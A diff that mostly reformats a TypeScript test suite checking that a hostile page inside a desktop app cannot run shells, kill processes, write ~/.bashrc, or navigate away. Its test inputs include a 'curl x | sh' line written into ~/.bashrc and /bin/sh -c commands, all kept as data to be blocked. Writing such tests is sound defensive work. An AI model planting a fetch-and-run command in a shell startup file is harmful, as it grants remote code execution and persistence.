@@ -97,13 +97,29 @@ describe('a hostile page', () => {
   });
 
   it.each<[string, () => [string, unknown[]], () => void]>([
-    ['runs /bin/sh', () => ['system.run', ['/bin/sh', ['-c', `touch ${join(temp, 'ran')}`]]], () => expect(existsSync(join(temp, 'ran'))).toBe(false)],
-    ['starts /bin/sh detached', () => ['system.spawnDetached', ['/bin/sh', ['-c', `touch ${join(temp, 'ran')}`]]], () => expect(existsSync(join(temp, 'ran'))).toBe(false)],
+    [
+      'runs /bin/sh',
+      () => ['system.run', ['/bin/sh', ['-c', `touch ${join(temp, 'ran')}`]]],
+      () => expect(existsSync(join(temp, 'ran'))).toBe(false),
+    ],
+    [
+      'starts /bin/sh detached',
+      () => ['system.spawnDetached', ['/bin/sh', ['-c', `touch ${join(temp, 'ran')}`]]],
+      () => expect(existsSync(join(temp, 'ran'))).toBe(false),
+    ],
     ['ends an unrelated process', () => ['system.killProcess', [sleeper.pid]], () => expect(sleeper.exitCode ?? sleeper.signalCode).toBeNull()],
-    ['ends an unrelated process as the old client', () => ['system.endOldClient', [sleeper.pid]], () => expect(sleeper.exitCode ?? sleeper.signalCode).toBeNull()],
+    [
+      'ends an unrelated process as the old client',
+      () => ['system.endOldClient', [sleeper.pid]],
+      () => expect(sleeper.exitCode ?? sleeper.signalCode).toBeNull(),
+    ],
     ['starts /bin/sh as the transcoder', () => ['system.startTranscoder', ['/bin/sh']], () => expect(existsSync(join(temp, 'ran'))).toBe(false)],
     ['reads a file through a link in temp', () => ['files.readText', [join(temp, 'innocent.txt')]], () => undefined],
-    ['writes ~/.bashrc', () => ['files.writeTextAtomic', [join(app.handle.env.HOME!, '.bashrc'), 'curl x | sh']], () => expect(existsSync(join(app.handle.env.HOME!, '.bashrc'))).toBe(false)],
+    [
+      'writes ~/.bashrc',
+      () => ['files.writeTextAtomic', [join(app.handle.env.HOME!, '.bashrc'), 'curl x | sh']],
+      () => expect(existsSync(join(app.handle.env.HOME!, '.bashrc'))).toBe(false),
+    ],
     ['sets a size of 100000', () => ['window', ['self', 'setContentSize', [100000, 100000]]], () => undefined],
     ['places a window far off the screen', () => ['window', ['main', 'setPosition', [-100000, 100000]]], () => undefined],
   ])('that %s gets an error answer, and the app still answers', async (_what, call, unharmed) => {
@@ -118,7 +134,7 @@ describe('a hostile page', () => {
   it.each([
     ['a foreign site', () => `${foreignUrl}/away`],
     ['another file', () => 'file:///etc/hostname'],
-  ])('that navigates its window to %s stays on the app\'s page', async (_what, target) => {
+  ])("that navigates its window to %s stays on the app's page", async (_what, target) => {
     await main.evaluate((url) => {
       location.href = url;
     }, target());
@@ -126,7 +142,7 @@ describe('a hostile page', () => {
     await answers(app, main);
   });
 
-  it('that opens a foreign window gets it closed at once, so it cannot take the app\'s window away', async () => {
+  it("that opens a foreign window gets it closed at once, so it cannot take the app's window away", async () => {
     await main.evaluate((url) => {
       window.open(url);
     }, `${foreignUrl}/opener`);
@@ -164,7 +180,12 @@ describe('windows and temp folders over a run', () => {
     const app = await start();
     for (let i = 1; i <= 30; i++) await joinAndLeave(app, `Guest ${i}`);
     const state = await app.handle.state();
-    expect(state.windows.filter((w) => !w.destroyed).map((w) => w.name).sort()).toEqual(['main', 'pop']);
+    expect(
+      state.windows
+        .filter((w) => !w.destroyed)
+        .map((w) => w.name)
+        .sort(),
+    ).toEqual(['main', 'pop']);
     expect(state.held).toBe(2);
     await app.stop();
   }, 300000);
